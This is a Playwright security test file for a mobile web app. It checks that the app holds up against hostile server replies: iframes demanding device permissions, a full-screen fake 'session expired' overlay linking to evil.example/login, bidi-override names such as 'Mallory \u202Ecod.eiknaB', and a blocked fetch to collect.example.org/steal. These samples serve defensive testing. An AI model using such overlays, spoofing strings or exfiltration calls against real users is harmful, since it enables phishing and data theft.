// Hostile replies against the app's defences, in Chromium: outside frames get no device feature,
// report fragments stay inside their panel, error reports carry no access code, a sent post does
// not go out twice, names from the server cannot turn the app's own text around, and the page
// talks only to the hosts it needs.

import type { Browser, Locator, Page, Route } from '@playwright/test';
import { API_URL } from '../playwright.config';
import { DEMO, expect, go, openApp, type Phone, type StandIn, settled, test } from './support';

const PLAYER = 'https://video.example.org/embed/7';
/** A player that asks for the camera, the microphone and the position. */
const GREEDY_FRAME = `<iframe src="${PLAYER}" allow="camera; microphone; geolocation; display-capture" allowfullscreen></iframe>`;
const POWERFUL = [
  'camera',
  'microphone',
  'geolocation',
  'display-capture',
  'clipboard-read',
  'clipboard-write',
  'payment',
  'usb',
  'serial',
  'hid',
  'midi',
  'accelerometer',
  'gyroscope',
  'magnetometer',
  'screen-wake-lock',
  'publickey-credentials-get',
];
const TIGHT_FRAME = {
  src: PLAYER,
  allow: 'fullscreen; picture-in-picture',
  sandbox: 'allow-scripts allow-same-origin allow-presentation allow-popups',
  powers: [],
};

async function signedIn(browser: Browser, phone: Phone = 'pixel7'): Promise<Page> {
  const page = await openApp(browser, { phone, storage: DEMO });
  await expect(page.locator('#miMundo')).toBeVisible();
  return page;
}

/** The stand-in's own reply to a request, changed by `edit` before the app sees it. */
async function editReply(page: Page, pattern: string, edit: (json: Record<string, unknown>) => void) {
  await page.route(pattern, async (route: Route) => {
    const response = await route.fetch();
    const json = (await response.json()) as Record<string, unknown>;
    edit(json);
    await route.fulfill({ response, json });
  });
}

/** Each frame inside `scope`: its address, policy attributes and the device features it may use. */
function frames(scope: Locator) {
  return scope.locator('iframe').evaluateAll(
    (list, powerful) =>
      list.map((frame) => {
        const policy = (
          frame as HTMLIFrameElement & { featurePolicy?: { allowsFeature(f: string): boolean } }
        ).featurePolicy;
        return {
          src: frame.getAttribute('src'),
          allow: frame.getAttribute('allow'),
          sandbox: frame.getAttribute('sandbox'),
          powers: policy ? powerful.filter((f) => policy.allowsFeature(f)) : ['no policy to read'],
        };
      }),
    POWERFUL,
  );
}

test.describe('an outside frame is handed no device feature', () => {
  test('in the link preview of the composer', async ({ browser, standIn }) => {
    await standIn.override({
      path: '/extract-content',
      json: { title: 'Player', content: '', image: '', images: [], media: GREEDY_FRAME, url: PLAYER },
    });
    const page = await signedIn(browser);
    await go(page, 'personal?post_in_card=101');
    const text = page.locator('#personal [name="descripcion"]');
    await expect(text).toBeVisible();
    await text.fill(`Watch ${PLAYER}`);
    await text.press('End');
    const preview = page.locator('#personal .np_results .extracted_video');
    await expect(preview.locator('iframe')).toHaveCount(1);
    expect(await frames(preview)).toEqual([TIGHT_FRAME]);
  });

  test('in the embed of a post', async ({ browser, standIn: _ }) => {
    const page = await signedIn(browser);
    await editReply(page, '**/config/controller_app.php?m=load_product*', (json) => {
      const [post] = json.posts_list as Array<Record<string, unknown>>;
      if (post) post.extract_url = { content: GREEDY_FRAME };
    });
    await go(page, 'fichaProducto?id_producto=201');
    const post = page.locator('#ficha_producto #notif_1003');
    await expect(post.locator('iframe')).toHaveCount(1);
    expect(await frames(post)).toEqual([TIGHT_FRAME]);
  });

  test("in a DataCard question's title", async ({ browser, standIn: _ }) => {
    const page = await signedIn(browser);
    await editReply(page, '**/config/controller_app.php?m=load_datacard*', (json) => {
      const [question] = (json.response as { datacard_questions: Array<Record<string, unknown>> })
        .datacard_questions;
      if (question) question.question = `Is the tap water clear? ${GREEDY_FRAME}`;
    });
    await go(page, 'fichaDataCard?datacard_id=501');
    const title = page.locator('#ficha_datacard .question_title').first();
    await expect(title.locator('iframe')).toHaveCount(1);
    expect(await frames(title)).toEqual([TIGHT_FRAME]);
  });
});

test.describe('a custom report stays inside its panel', () => {
  const COVER =
    '<div class="report" style="position:fixed; inset:0; z-index:2147483647; background:#c00; color:#fff; font-size:2rem">' +
    '<p>Your session expired.</p><a href="https://evil.example/login" style="position:absolute; top:0; left:0; right:0; height:120px">Sign in again</a></div>';

  for (const phone of ['pixel7', 'small'] as const) {
    test(`a fragment that would cover the screen leaves the header and back button usable (${phone})`, async ({
      browser,
      standIn,
    }) => {
      await standIn.override({
        path: '/analytics/analytics_gateway.php',
        json: { result: true, response: { DIVS: ['<div class="report"><h3>Visits</h3></div>', COVER] } },
      });
      const page = await signedIn(browser, phone);
      await go(page, 'opciones');
      await expect(page.locator('#opciones')).toBeVisible();
      await go(page, 'fichaReportCard?reportcard_id=601');
      const screen = page.locator('#ficha_reportcard');
      const panel = screen.locator('#custom_reports');
      await expect(panel.locator('.report')).toHaveCount(2);
      await settled(page);
      await page.screenshot({ path: `test-results/security-report-${phone}.png` });

      // Nothing of the fragment reaches past its panel, on screen or under the finger.
      const box = await panel.boundingBox();
      const cover = await panel.locator('.report').nth(1).boundingBox();
      expect(box && cover).toBeTruthy();
      if (!box || !cover) return;
      expect(cover.y).toBeGreaterThanOrEqual(box.y - 0.5);
      expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
      const back = screen.locator('#text88');
      const hit = await back.evaluate((el) => {
        const r = el.getBoundingClientRect();
        const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
        return top !== null && el.contains(top);
      });
      expect(hit).toBe(true);
      await expect(screen.locator('[data-role="header"]')).toBeVisible();

      await back.tap();
      await expect(page.locator('#opciones')).toBeVisible();
      await expect(page.locator('#ficha_reportcard')).toHaveCount(0);
    });
  }
});

test('an error report carries neither the access code nor its digest', async ({ browser, standIn }) => {
  const page = await signedIn(browser);
  await go(page, 'fichaProducto?id_producto=203');
  await expect(page.locator('#ficha_producto')).toBeVisible();
  await go(page, 'private_card_access?card_id=203');
  const screen = page.locator('#private_card_access');
  await screen.locator('#password').fill('not the code');
  await screen.locator('#btn_pvt_access_submit').tap();
  await expect(page.getByRole('alertdialog', { name: 'Brindalora' })).toContainText(
    'El código de acceso introducido no es válido',
  );

  // The server still gets the digest it compares; only the report leaves it out.
  const [sent] = await standIn.requests('/mosaico/verify_access_code.php');
  const digest = sent?.fields.find(([k]) => k === 'access_code')?.[1] ?? '';
  expect(digest).toMatch(/^[0-9a-f]{32}$/);
  const reports = await reportsOf(standIn);
  expect(reports.map((r) => r.find(([k]) => k === 'what')?.[1])).toEqual(['wrong_pwd']);
  const text = JSON.stringify(reports);
  expect(text).not.toContain(digest);
  expect(text).not.toContain('not the code');
  expect(text).not.toContain('not+the+code');
  expect(reports[0]?.find(([k]) => k === 'how[data]')?.[1]).toBe('access_code=&id_user=false&card_id=203');
});

async function reportsOf(standIn: StandIn): Promise<Array<Array<[string, string]>>> {
  await expect.poll(async () => (await standIn.requests('/error_report/insert')).length).toBeGreaterThan(0);
  return (await standIn.requests('/error_report/insert')).map((r) => r.fields);
}

test('a second tap on Send while "Choose an action" shows stores no second post', async ({
  browser,
  standIn,
}) => {
  const page = await signedIn(browser);
  await go(page, 'personal?post_in_card=101');
  const screen = page.locator('#personal');
  await screen.locator('[name="nombre"]').fill('Tomatoes');
  await screen.locator('[name="descripcion"]').fill('Ripe today');
  const send = screen.locator('#send_msg');
  const at = await send.boundingBox();
  if (!at) throw new Error('no Send button');
  const tapSend = () => page.touchscreen.tap(at.x + at.width / 2, at.y + at.height / 2);
  await tapSend();
  await expect(screen.locator('#popup-post-success')).toBeVisible();
  await tapSend();
  await page.mouse.click(at.x + at.width / 2, at.y + at.height / 2);
  await page.waitForTimeout(600);
  expect(await standIn.requests('/scard/post')).toHaveLength(1);
  await expect(send).toBeDisabled();
  await page.screenshot({ path: 'test-results/security-composer-posted.png' });
});

test.describe('a name from the server turns only itself around', () => {
  const NAMES: Array<[string, string]> = [
    ['an override', 'Mallory \u202Ecod.eiknaB'],
    ['an override after a closing isolate mark', 'Mallory \u2069\u202Ecod.eiknaB'],
    ['an override after a paragraph separator', 'Mallory \u2029\u202Ecod.eiknaB'],
  ];

  interface Edges {
    /** Top, bottom and left of the first box; top, bottom and right of the last: a piece may wrap. */
    start: [number, number, number];
    end: [number, number, number];
  }

  /** Where `parts` sit on screen: an element, or text right inside `box`. */
  function edges(box: Locator, parts: Array<{ text: string } | { selector: string }>) {
    return box.evaluate((el, wanted) => {
      const textNodes = [...el.childNodes].filter((n): n is Text => n.nodeType === Node.TEXT_NODE);
      return wanted.map((part): Edges | null => {
        let rects: DOMRect[] = [];
        if ('selector' in part) rects = [...(el.querySelector(part.selector)?.getClientRects() ?? [])];
        else {
          const node = textNodes.find((n) => n.data.includes(part.text));
          if (node) {
            const range = document.createRange();
            const at = node.data.indexOf(part.text);
            range.setStart(node, at);
            range.setEnd(node, at + part.text.length);
            rects = [...range.getClientRects()];
          }
        }
        const first = rects[0];
        const last = rects.at(-1);
        return first && last
          ? { start: [first.top, first.bottom, first.left], end: [last.top, last.bottom, last.right] }
          : null;
      });
    }, parts);
  }

  /** Each piece reads after the one before it: further right on the same line, or on a later line. */
  function expectInOrder(found: Array<Edges | null>) {
    expect(found.every((e) => e !== null)).toBe(true);
    for (let i = 1; i < found.length; i++) {
      const before = (found[i - 1] as Edges).end;
      const after = (found[i] as Edges).start;
      const earlierLine = after[1] <= before[0] + 2;
      const laterLine = after[0] >= before[1] - 2;
      expect(!earlierLine && (laterLine || after[2] >= before[2] - 1), JSON.stringify(found)).toBe(true);
    }
  }

  for (const [name, hostile] of NAMES) {
    test(`on the alerts list, with ${name}`, async ({ browser, standIn: _ }) => {
      const page = await signedIn(browser);
      await editReply(page, '**/config/controller_app.php?m=recieve_alerts*', (json) => {
        type Alert = { notif: { tipo: string }; remitente: { nombre: string; maincard: { nombre: string } } };
        const list = (json.response as { notifications: Alert[] }).notifications;
        const alert = list.find((a) => a.notif.tipo === 'post_in_your_newsroom');
        if (!alert) throw new Error('no alert of a post in a Newsroom');
        alert.remitente.maincard.nombre = hostile;
        alert.remitente.nombre = 'Huerto Demo';
      });
      await go(page, 'misNotificaciones');
      const line = page.locator('#mis_notificaciones .notification_sender', { hasText: 'Huerto Demo' });
      await expect(line).toBeVisible();
      expectInOrder(await edges(line, [{ selector: 'b' }, { text: '(' }, { selector: 'a' }, { text: ')' }]));
    });
  }

  test('on the card screen and its posts', async ({ browser, standIn: _ }) => {
    const [, hostile] = NAMES[1] as [string, string];
    const page = await signedIn(browser);
    await editReply(page, '**/config/controller_app.php?m=load_product*', (json) => {
      const card = json.card as { account: Record<string, unknown> };
      card.account.nombre = hostile;
      const [post] = json.posts_list as Array<Record<string, unknown>>;
      if (post) {
        post.rehubmsg_id = '1001';
        post.card = { ...(post.card as object), nombre: hostile };
        post.orig_card = { id: 101, nombre: 'Huerto Demo' };
      }
    });
    await go(page, 'fichaProducto?id_producto=201');
    const screen = page.locator('#ficha_producto');
    const owner = screen.locator('.profile_name');
    await expect(owner).toContainText('Chat');
    expectInOrder(await edges(owner, [{ selector: '.owner_name' }, { selector: 'a' }]));
    const author = screen.locator('#notif_1003 .author');
    await expect(author.locator('.card_title')).toHaveCount(2);
    expectInOrder(
      await edges(author, [
        { selector: '.card_title' },
        { selector: '.ico_repost' },
        { selector: '.card_title:last-of-type' },
      ]),
    );
    await settled(page);
    await page.screenshot({ path: 'test-results/security-card-names.png' });
  });
});

test('the page may reach its own files, the configured server and the chat service only', async ({
  browser,
  standIn: _,
}) => {
  const page = await signedIn(browser);
  const policy = await page.evaluate(
    () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
  );
  const connect = policy
    .split(';')
    .map((d) => d.trim().split(/\s+/))
    .find(([name]) => name === 'connect-src');
  expect(connect?.slice(1)).toEqual(["'self'", API_URL, 'https://*.talkjs.com', 'wss://*.talkjs.com']);
  expect(policy).toContain('frame-src https:');

  const outcome = await page.evaluate(async (api) => {
    const refused: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => refused.push(e.violatedDirective));
    const tryFetch = (url: string) =>
      fetch(url).then(
        (r) => r.status,
        () => 'failed',
      );
    const server = await tryFetch(`${api}/__test/requests`);
    const own = await tryFetch('./index.html');
    const elsewhere = await tryFetch('https://collect.example.org/steal?x=1');
    await new Promise((r) => setTimeout(r, 100));
    return { server, own, elsewhere, refused };
  }, API_URL);
  expect(outcome).toEqual({ server: 200, own: 200, elsewhere: 'failed', refused: ['connect-src'] });
});
